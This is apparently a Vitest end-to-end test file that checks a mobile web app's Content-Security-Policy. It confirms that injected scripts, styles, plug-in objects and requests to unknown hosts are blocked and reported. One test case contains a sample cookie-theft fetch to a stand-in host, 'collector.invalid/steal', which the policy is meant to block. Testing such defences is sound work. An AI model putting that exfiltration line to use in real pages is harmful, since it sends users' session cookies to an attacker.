// The sample build's content policy as Chromium enforces it: the app runs under it, and what it forbids is
// blocked and reported (which is what fails every other end-to-end test on a report).
import { expect, test } from 'vitest'
import { contentPolicy, inlineCode } from '../scripts/content-policy.mjs'
import { openPhone, type Phone } from './harness'

/** Collects the phone's policy reports until one matches, and the browser's own lines on it that follow. */
async function reportMatching(phone: Phone, pattern: RegExp): Promise<string[]> {
  const reports: string[] = []
  await expect
    .poll(() => {
      reports.push(...phone.takePolicyReports())
      return reports.some((line) => pattern.test(line))
    })
    .toBe(true)
  await phone.page.waitForTimeout(300)
  return [...reports, ...phone.takePolicyReports()]
}

test('the served index.html carries the policy the build makes, and the home tab shows under it', async () => {
  const phone = await openPhone()
  const html = await (await fetch(phone.url())).text()
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html)?.[1].replaceAll('&#39;', "'")
  expect(policy).toBe(contentPolicy({}, { sample: true, inline: inlineCode(html.replace(/<meta http-equiv="Content-Security-Policy"[^>]*>/, '')) }))
  await phone.page.locator('section.page-frame[data-route="pages/index/home"]').waitFor()
  expect(await phone.page.evaluate(() => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'))).toBe(policy)
})

test.each([
  {
    name: 'an inline script put into the page does not run',
    pattern: /script-src/,
    act: () => {
      const script = document.createElement('script')
      script.textContent = 'window.__policyRan = "script"'
      document.body.append(script)
    },
  },
  {
    name: 'a request to a host the app does not talk to is not sent',
    pattern: /connect-src blocked https:\/\/collector\.invalid/,
    act: () => void fetch('https://collector.invalid/steal?c=' + encodeURIComponent(document.cookie)).catch(() => undefined),
  },
  {
    name: 'a picture over http from another host does not load',
    pattern: /img-src blocked http:\/\/pictures\.invalid/,
    act: () => {
      const picture = document.createElement('img')
      picture.src = 'http://pictures.invalid/track.png'
      document.body.append(picture)
    },
  },
  {
    name: 'a <style> element put into the page does not apply',
    pattern: /style-src-elem/,
    act: () => {
      const style = document.createElement('style')
      style.textContent = 'body { background: rgb(1, 2, 3) !important }'
      document.head.append(style)
    },
  },
  {
    name: 'a plug-in object is not loaded',
    pattern: /object-src/,
    act: () => {
      const object = document.createElement('object')
      object.data = './index.html'
      document.body.append(object)
    },
  },
])('$name, and the policy reports it', async ({ pattern, act }) => {
  const phone = await openPhone()
  await phone.page.locator('section.page-frame[data-route="pages/index/home"]').waitFor()
  await phone.page.evaluate(act)
  expect(await phone.page.evaluate(() => (window as unknown as { __policyRan?: string }).__policyRan)).toBeUndefined()
  expect(await phone.page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(1, 2, 3)')
  await reportMatching(phone, pattern)
})

test('style attributes, which Vue and Vant set, still apply', async () => {
  const phone = await openPhone()
  await phone.page.locator('section.page-frame[data-route="pages/index/home"]').waitFor()
  const width = await phone.page.evaluate(() => {
    const box = document.createElement('div')
    box.innerHTML = '<p style="width: 123px">x</p>'
    document.body.append(box)
    return getComputedStyle(box.firstElementChild as Element).width
  })
  expect(width).toBe('123px')
})
